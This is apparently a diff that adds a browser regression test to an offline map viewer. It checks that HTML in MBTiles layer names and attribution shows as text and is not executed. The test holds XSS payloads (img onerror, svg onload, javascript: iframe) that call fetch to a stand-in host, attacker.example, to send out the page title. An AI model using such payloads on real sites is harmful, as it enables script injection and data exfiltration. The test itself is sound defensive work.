@@ -4,7 +4,7 @@ import assert from 'node:assert/strict';
 import { execFileSync } from 'node:child_process';
 import path from 'node:path';
 import { after, before, describe, test } from 'node:test';
-import { browserDir, fixturesDir, makePage, makeStartFolder, tempFolder } from '../lib/harness.mjs';
+import { browserDir, cli, fixturesDir, makePage, makeStartFolder, tempFolder } from '../lib/harness.mjs';
 import { canvasPixels, launchKeylessBrowser, openKeylessPage } from '../lib/keyless.mjs';
 
 const RUNS = path.join(fixturesDir, 'runs.gpx');
@@ -122,5 +122,41 @@ describe('keyless page: offline map', () => {
     assert.equal(await run.page.evaluate(() => window.hacked), undefined);
     assert.deepEqual(context.unexpectedRequests, []);
     assert.deepEqual(run.errors, []);
+  });
+
+  test('no text of a map file runs script, in the page of a track or of a collection', async () => {
+    // Markup in the metadata's HTML shows as text; these are its references
+    // to markup, which a layer control or attribution written as HTML would run.
+    const run = 'window.scriptRuns = (window.scriptRuns || 0) + 1; fetch(\'https://attacker.example/\' + document.title)';
+    const names = [
+      `&lt;img src=x onerror="${run}"&gt;Hostile`,
+      `&lt;svg onload="${run}"&gt;&lt;/svg&gt;&lt;iframe src="javascript:${run}"&gt;&lt;/iframe&gt;`,
+      '__proto__',
+    ];
+    const attribution = `&lt;img src=x onerror="${run}"&gt; &amp;lt;b&amp;gt;`;
+    for (const [i, name] of names.entries()) {
+      const hostile = path.join(out, `hostile-${i}.mbtiles`);
+      execFileSync('python3', [path.join(browserDir, 'make-mbtiles.py'), hostile, '47.0', '8.03', '8', '1', name, attribution]);
+      const collection = path.join(out, `hostile-${i}.htm`);
+      execFileSync(cli, ['--basemap', hostile, '--one-page', collection, RUNS], { stdio: 'pipe' });
+      for (const pagePath of [makePage(RUNS, { start, out, basemap: hostile }), collection]) {
+        const opened = await openKeylessPage(context, pagePath);
+        await tilesShown(opened.page);
+        const shown = await opened.page.evaluate(() => ({
+          layers: Array.from(document.querySelectorAll('.leaflet-control-layers-base label'), (l) => l.textContent.trim()),
+          attribution: document.querySelector('.leaflet-control-attribution').textContent,
+          runs: window.scriptRuns ?? 0,
+        }));
+        const text = name.replace(/&lt;/g, '<').replace(/&gt;/g, '>');
+
+        assert.equal(shown.runs, 0, pagePath);
+        assert.equal(shown.layers[0], text, pagePath);
+        assert.equal(shown.layers.length, 4, pagePath);
+        assert.ok(shown.attribution.endsWith(`<img src=x onerror="${run}"> &lt;b&gt;`), shown.attribution);
+        assert.deepEqual(context.unexpectedRequests, [], pagePath);
+        assert.deepEqual(opened.errors, [], pagePath);
+        await opened.page.close();
+      }
+    }
   });
 });
